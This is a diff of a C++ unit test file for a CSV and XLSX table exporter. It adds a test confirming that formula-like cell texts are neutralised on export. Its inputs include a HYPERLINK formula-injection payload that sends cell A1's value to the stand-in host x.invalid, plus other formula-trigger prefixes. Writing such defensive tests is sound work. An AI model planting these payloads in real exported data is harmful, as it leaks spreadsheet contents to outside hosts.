@@ -1,5 +1,6 @@
 #include "document_text.h"
 #include "qt_printers.h"
+#include "xlsx_test_reader.h"
 
 #include "platform/html_printing.h"
 #include "platform/spreadsheet_reader.h"
@@ -81,12 +82,51 @@ TEST_F(TableExport, XlsxKeepsNumbersAsNumbersAndReadsBack)
 {
     writeXlsx(file("l.xlsx"), sample());
     const SheetCells cells = readFirstSheet(file("l.xlsx"));
-    ASSERT_EQ(cells.size(), 3u);
-    EXPECT_EQ(cells[0], (QStringList{"BARKOD NO", "ÜRÜN ADI", "FARK TUTAR"}));
+    ASSERT_EQ(cells.rowCount(), 3);
+    EXPECT_EQ(cells.rowTexts(0), (QStringList{"BARKOD NO", "ÜRÜN ADI", "FARK TUTAR"}));
     // A number comes back in general form; the shown text "-1.234,50" would have come back as it is.
-    EXPECT_EQ(cells[1], (QStringList{"869", "Çay; \"Filiz\"", "-1234,5"}));
-    EXPECT_EQ(cells[2], (QStringList{"870", "Şeker & Un", "0"}));
+    EXPECT_EQ(cells.rowTexts(1), (QStringList{"869", "Çay; \"Filiz\"", "-1234,5"}));
+    EXPECT_EQ(cells.rowTexts(2), (QStringList{"870", "Şeker & Un", "0"}));
     EXPECT_FALSE(QFile::exists(file("l.xlsx") + QStringLiteral(".yaziliyor")));
+}
+
+// Texts a spreadsheet program would run as formulas: what goes out must come back in it as the same
+// text, never as something it computes.
+TEST_F(TableExport, TextsThatLookLikeFormulasStayTexts)
+{
+    const QStringList risky{QStringLiteral("=HYPERLINK(\"http://x.invalid/?\"&A1;\"Tıkla\")"), QStringLiteral("+90 212"),
+                            QStringLiteral("-2+3"), QStringLiteral("@SUM(A1)"), QStringLiteral("\tsekme"),
+                            QStringLiteral("\rsatır"), QStringLiteral("a=b")};
+    ExportTable t;
+    t.headers = {QStringLiteral("=AD"), QStringLiteral("TUTAR")};
+    for (const QString &text : risky)
+        t.rows.push_back({{text, std::nullopt, 0}, {QStringLiteral("-5,00"), -5.0, 2}});
+
+    writeCsv(file("f.csv"), t);
+    const QString expected = QStringLiteral("'=AD;TUTAR\r\n"
+                                      "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1;\"\"Tıkla\"\")\";-5,00\r\n"
+                                      "'+90 212;-5,00\r\n"
+                                      "'-2+3;-5,00\r\n"
+                                      "'@SUM(A1);-5,00\r\n"
+                                      "'\tsekme;-5,00\r\n"
+                                      "\"'\rsatır\";-5,00\r\n" // a carriage return is quoted as any line break
+                                      "a=b;-5,00\r\n");
+    EXPECT_EQ(contentOf(file("f.csv")), QByteArray("\xEF\xBB\xBF") + expected.toUtf8());
+
+    // The workbook holds them as string cells, as written, and the number as a number.
+    writeXlsx(file("f.xlsx"), t);
+    const test::XlsxSheet sheet = test::readFirstSheet(file("f.xlsx"));
+    ASSERT_TRUE(sheet.error.isEmpty()) << sheet.error.toStdString();
+    EXPECT_EQ(sheet.rows.value(1).value(0).value, QStringLiteral("=AD"));
+    EXPECT_EQ(sheet.rows.value(1).value(0).type, QStringLiteral("s"));
+    for (int i = 0; i < risky.size(); ++i) {
+        const test::XlsxCell cell = sheet.rows.value(i + 2).value(0);
+        // The writer stores a carriage return as the format's escape "_x000D_", which spreadsheet
+        // programs turn back into the character; this reader shows the escape as it is.
+        EXPECT_EQ(cell.value, QString(risky[i]).replace(QLatin1Char('\r'), QStringLiteral("_x000D_"))) << i;
+        EXPECT_EQ(cell.type, QStringLiteral("s")) << i;
+        EXPECT_EQ(sheet.rows.value(i + 2).value(1).value, QStringLiteral("-5")) << i;
+    }
 }
 
 TEST_F(TableExport, AFolderThatCannotBeWrittenIsAFileError)
